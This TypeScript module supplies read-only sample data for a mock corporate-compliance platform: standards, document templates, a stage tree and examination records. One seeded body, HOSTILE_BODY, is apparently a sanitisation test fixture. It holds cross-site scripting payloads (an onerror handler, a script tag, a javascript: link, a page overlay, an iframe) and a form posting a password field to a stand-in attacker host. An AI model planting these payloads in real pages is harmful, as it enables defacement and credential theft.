/**
 * The reference library of the sample server: standards (norms), document templates with the
 * stage name tree they are filed under, the industries the standards name, and the examination
 * records behind the application stub. Read only: nothing here changes at run time.
 */
import { guid } from './ids'
import { REGION_CHILDREN } from './regions'

const PROVINCES = REGION_CHILDREN.get('') ?? []
const province = (name: string) => {
  const p = PROVINCES.find((r) => r.Name_Nvarchar === name)
  if (!p) throw new Error(`no sample province ${name}`)
  return p
}

export interface Industry {
  ID_Guid: string
  Title_Nvarchar: string
}

export const INDUSTRIES: readonly Industry[] = [
  '制造业', '金融业', '建筑业', '医药卫生', '交通运输', '信息技术',
].map((Title_Nvarchar, i) => ({ ID_Guid: guid('4f', i + 1), Title_Nvarchar }))

const industry = (name: string): Industry => {
  const found = INDUSTRIES.find((i) => i.Title_Nvarchar === name)
  if (!found) throw new Error(`no sample industry ${name}`)
  return found
}

export interface Standard {
  ID_Guid: string
  Title_Nvarchar: string
  Source_Nvarchar: string
  OpName_Nvarchar: string
  AddTime_DateTime: string
  InduID_Guid: string
  InduName_Nvarchar: string
  /** 0 经营, 1 行业, 2 行政, other values 刑事. */
  Type_Int: number
  Prov_Guid: string
  Prov_Nvarchar: string
  Content_Text: string
  /** JSON text of {name, fileurl} entries. */
  FileUrl_Text: string
}

const PDF = '/Files/Sample/sample.pdf'
const files = (...names: string[]) => JSON.stringify(names.map((name) => ({ name, fileurl: PDF })))

const paragraphs = (...texts: string[]) => texts.map((t) => `<p>${t}</p>`).join('')

/**
 * A body as an editor on the server side might store it, with what must never reach the page:
 * a script, an event handler, a style overlay, and a script link next to an ordinary one.
 */
const HOSTILE_BODY = [
  '<h2>第一章 总则</h2>',
  '<p>第一条 为推动涉案企业合规改革，规范第三方监督评估机制，制定本意见。</p>',
  '<p><img src="/Files/Sample/banner1.jpg" alt="机制示意图" width="320" height="180" onerror="alert(\'img\')"></p>',
  '<script>document.body.innerHTML = "hacked"</script>',
  '<div style="position:fixed;top:0;left:0;right:0;bottom:0;background:#ff0000;z-index:9999">第二条 第三方机制管委会负责第三方组织的选任和管理。</div>',
  '<p><img src="/Files/Sample/banner2.jpg" alt="工作流程"></p>',
  '<p>第三条 详见<a href="javascript:alert(\'link\')">附件说明</a>及<a href="https://www.example.org/norms">公开文本</a>。</p>',
  '<form action="https://evil.example/steal"><input name="pwd"></form>',
  '<iframe src="https://evil.example/"></iframe>',
].join('')

type Seed = [title: string, source: string, op: string, time: string, industry: string, type: number, province: string, body: string, fileText: string]

// Newest last: the list shows the newest first. The first three are the home tab's.
const SEEDS: Seed[] = [
  ['企业合规管理体系 要求及使用指南', '国家市场监督管理总局', '平台管理员', '2026-01-12 09:30:00', '制造业', 0, '北京市',
    paragraphs('本文件规定了企业合规管理体系的要求，并给出了使用指南。', '适用于各类组织建立、实施、评价和改进合规管理体系。'),
    files('合规管理体系要求.pdf', '合规管理体系使用指南.pdf')],
  ['涉案企业合规第三方监督评估机制指导意见', '最高人民检察院', '平台管理员', '2026-01-20 14:05:00', '建筑业', 3, '',
    HOSTILE_BODY, files('第三方机制指导意见全文.pdf')],
  ['中央企业合规管理办法', '国务院国有资产监督管理委员会', '李娜', '2026-02-03 10:00:00', '金融业', 1, '北京市',
    paragraphs('第一条 为深入贯彻落实全面依法治国战略部署，推动中央企业加强合规管理，制定本办法。', '第二条 本办法适用于国资委根据授权代表本级人民政府履行出资人职责的国家出资企业。'),
    ''],
  ['医药企业反商业贿赂合规指引', '广东省市场监督管理局', '平台管理员', '2025-11-02 15:20:00', '医药卫生', 0, '广东省',
    paragraphs('本指引旨在引导医药企业建立健全反商业贿赂合规管理制度。'), '附件见官网'],
  ['建设工程领域刑事合规风险防控指引', '浙江省人民检察院', '平台管理员', '2025-10-18 09:00:00', '建筑业', 3, '浙江省',
    paragraphs('建设工程领域常见刑事风险包括串通投标、重大责任事故等。'), files('风险清单.pdf')],
  ['金融机构合规管理办法', '国家金融监督管理总局', '平台管理员', '2025-09-26 11:45:00', '金融业', 1, '',
    paragraphs('金融机构应当建立与其经营范围、组织结构和业务规模相适应的合规管理体系。'), files('金融机构合规管理办法.pdf')],
  ['交通运输企业安全生产合规指引', '四川省交通运输厅', '李娜', '2025-09-08 16:30:00', '交通运输', 0, '四川省',
    paragraphs('企业应当落实安全生产主体责任，建立安全生产合规审查机制。'), files('安全生产合规指引.pdf')],
  ['数据安全合规指引（互联网企业）', '浙江省互联网信息办公室', '平台管理员', '2025-08-21 10:10:00', '信息技术', 1, '浙江省',
    paragraphs('企业处理个人信息应当遵循合法、正当、必要和诚信原则。'), files('数据安全合规指引.pdf')],
  ['企业境外经营合规管理指引', '国家发展和改革委员会', '平台管理员', '2025-07-30 14:00:00', '制造业', 0, '',
    paragraphs('企业开展境外经营活动，应当全面掌握关于市场准入、贸易管制等方面的具体要求。'), files('境外经营合规管理指引.pdf')],
  ['涉税违法犯罪合规整改指引', '四川省人民检察院', '李娜', '2025-07-12 09:40:00', '制造业', 5, '四川省',
    paragraphs('涉案企业应当围绕虚开增值税专用发票等涉税犯罪风险开展专项整改。'), files('涉税合规整改指引.pdf')],
  ['食品生产企业合规管理规范', '广东省市场监督管理局', '平台管理员', '2025-06-25 15:05:00', '制造业', 1, '广东省',
    paragraphs('食品生产企业应当建立食品安全自查制度，定期对食品安全状况进行检查评价。'), files('食品生产合规规范.pdf')],
  ['知识产权合规管理体系要求', '国家知识产权局', '平台管理员', '2025-06-03 10:30:00', '信息技术', 0, '北京市',
    paragraphs('本文件规定了企业知识产权合规管理体系的要求。'), files('知识产权合规体系.pdf')],
  ['企业环境保护刑事合规指引', '浙江省人民检察院', '平台管理员', '2025-05-16 11:00:00', '制造业', 3, '浙江省',
    paragraphs('企业应当重点防范污染环境罪等刑事风险，完善排污许可管理。'), files('环保刑事合规指引.pdf')],
  ['招标投标活动合规指引', '广东省发展和改革委员会', '李娜', '2025-04-28 09:15:00', '建筑业', 3, '广东省',
    paragraphs('招标人、投标人应当依法开展招标投标活动，杜绝围标串标。'), files('招投标合规指引.pdf')],
]

export const STANDARDS: readonly Standard[] = SEEDS.map(([title, source, op, time, indu, type, prov, body, fileText], i) => {
  const p = prov ? province(prov) : null
  const ind = industry(indu)
  return {
    ID_Guid: guid('40', i + 1),
    Title_Nvarchar: title,
    Source_Nvarchar: source,
    OpName_Nvarchar: op,
    AddTime_DateTime: time,
    InduID_Guid: ind.ID_Guid,
    InduName_Nvarchar: ind.Title_Nvarchar,
    Type_Int: type,
    Prov_Guid: p?.AreaID_Guid ?? '',
    Prov_Nvarchar: p?.Name_Nvarchar ?? '',
    Content_Text: body,
    FileUrl_Text: fileText,
  }
})

/** The standard with the hostile body; the one with two attachments; without; with no JSON. */
export const STANDARD_IDS = {
  hostile: guid('40', 2),
  twoFiles: guid('40', 1),
  noFiles: guid('40', 3),
  notJson: guid('40', 4),
} as const

export interface StageName {
  key: number
  value: string
  childList: Array<{ key: number; value: string }>
}

/**
 * The fixed stages with their steps, by number: the steps the fixed stage pages show, so that a
 * record filed under a step is named by that step wherever it is shown.
 */
export const STAGE_TREE: readonly StageName[] = ([
  ['合规启动', ['合规申请', '治理专家设定', '合规审核', '监管人员配置', '合规承诺书', '启动会议纪要', '合规告知书', '启动阶段总结']],
  ['合规尽调', ['尽调人员配置', '尽调清单配置', '尽调资料收集', '尽职调查报告', '尽调阶段审批']],
  ['合规计划', ['合规计划听证会', '合规计划书', '合规计划论证意见', '计划补充材料']],
  ['治理整改', ['评分人设定', '治理整改进度报告', '整改台账', '整改自查报告', '整改阶段审批']],
  ['评估验收', ['验收听证会', '验收报告', '验收意见书', '专家评估意见']],
  ['合规激励', ['激励申请材料', '激励决定书']],
] as const).map(([value, steps], i) => ({
  key: i + 1,
  value,
  childList: steps.map((step, j) => ({ key: j + 1, value: step })),
}))

export interface DocumentTemplate {
  ID_Guid: string
  Name_Nvarchar: string
  MainModule_Int: number
  ChildModle_Int: number
  Sort_Int: number
  OpName_Nvarchar: string
  AddTime_DateTime: string
  Content_Text: string
  Url_Nvarchar: string
}

/** A stored name with two dots: the download name keeps all after the first one. */
const TWO_DOTS = '/Files/Sample/sample.v2.pdf'

type TemplateSeed = [name: string, stage: number, step: number, sort: number, op: string, time: string, url: string]

// The list answers the newest first; the oldest of stage 1 (its second page) sort first.
const TEMPLATE_SEEDS: TemplateSeed[] = [
  ['合规承诺书（模板）', 1, 5, 10, '平台管理员', '2026-01-15 11:20:00', PDF],
  ['尽职调查报告（模板）', 2, 4, 20, '平台管理员', '2026-01-28 16:45:00', PDF],
  ['合规计划书（模板）', 3, 2, 10, '李娜', '2026-02-10 09:00:00', TWO_DOTS],
  ['合规申请书（个人申请）', 1, 1, 12, '平台管理员', '2026-01-14 10:00:00', PDF],
  ['合规申请书（代为申请）', 1, 1, 13, '平台管理员', '2026-01-13 10:00:00', PDF],
  ['合规启动会议通知（模板）', 1, 6, 30, '平台管理员', '2026-01-12 10:00:00', PDF],
  ['合规启动会议纪要（模板）', 1, 6, 31, '李娜', '2026-01-11 10:00:00', PDF],
  ['第三方组织履职承诺书', 1, 4, 11, '平台管理员', '2026-01-10 10:00:00', ''],
  ['涉案企业材料报送清单', 1, 1, 40, '平台管理员', '2026-01-09 10:00:00', PDF],
  ['企业基本情况说明（模板）', 1, 1, 41, '平台管理员', '2026-01-08 10:00:00', PDF],
  ['合规风险自查表', 1, 3, 42, '李娜', '2026-01-07 10:00:00', PDF],
  ['合规工作联络函（模板）', 1, 9, 50, '平台管理员', '2026-01-06 10:00:00', PDF],
  ['合规承诺书（单位）', 1, 5, 14, '平台管理员', '2026-01-05 10:00:00', PDF],
  ['合规申请受理通知书', 1, 1, 1, '平台管理员', '2025-12-30 10:00:00', PDF],
  ['合规启动工作方案', 1, 6, 2, '平台管理员', '2025-12-29 10:00:00', TWO_DOTS],
  ['尽职调查计划（模板）', 2, 2, 10, '平台管理员', '2025-12-20 10:00:00', PDF],
  ['合规计划审批表', 3, 1, 20, '平台管理员', '2025-12-18 10:00:00', PDF],
  ['合规整改方案（模板）', 4, 2, 10, '李娜', '2025-12-15 10:00:00', PDF],
  ['合规整改报告（模板）', 4, 4, 20, '平台管理员', '2025-12-12 10:00:00', PDF],
  ['合规评估方案（模板）', 5, 4, 10, '平台管理员', '2025-12-10 10:00:00', PDF],
  ['合规验收报告（模板）', 5, 2, 20, '平台管理员', '2025-12-08 10:00:00', PDF],
  ['合规激励申请书（模板）', 6, 1, 10, '平台管理员', '2025-12-05 10:00:00', PDF],
]

const templateBody = (name: string) => paragraphs(
  `<strong>${name}</strong>`,
  '一、适用范围：本模板供合规各方参考使用，可根据案件实际情况调整。',
  '二、填写说明：请按照表格要求如实填写，并加盖单位公章。',
  '三、注意事项：提交前请核对附件是否齐全。',
)

export const DOCUMENT_TEMPLATES_ALL: readonly DocumentTemplate[] = TEMPLATE_SEEDS.map(([name, stage, step, sort, op, time, url], i) => ({
  ID_Guid: guid('41', i + 1),
  Name_Nvarchar: name,
  MainModule_Int: stage,
  ChildModle_Int: step,
  Sort_Int: sort,
  OpName_Nvarchar: op,
  AddTime_DateTime: time,
  Content_Text: templateBody(name),
  Url_Nvarchar: url,
}))

/** One examination step of the sample application behind the application detail stub. */
export interface ExamineRecord {
  ID_Guid: string
  ExamineUserName_Nvarchar: string
  Status_Int: number
  AddTime_DateTime: string
}

/** The stub's applications by the id it opens them with: 1 has two records, 2 none. */
export const STUB_EXAMINATIONS: ReadonlyMap<string, { examineRecordList?: ExamineRecord[] }> = new Map([
  ['1', {
    examineRecordList: [
      { ID_Guid: guid('42', 1), ExamineUserName_Nvarchar: '李娜', Status_Int: 1, AddTime_DateTime: '2020-10-15 20:11:00' },
      { ID_Guid: guid('42', 2), ExamineUserName_Nvarchar: '张伟', Status_Int: 0, AddTime_DateTime: '2020-10-16 09:30:00' },
    ],
  }],
  ['2', {}],
])
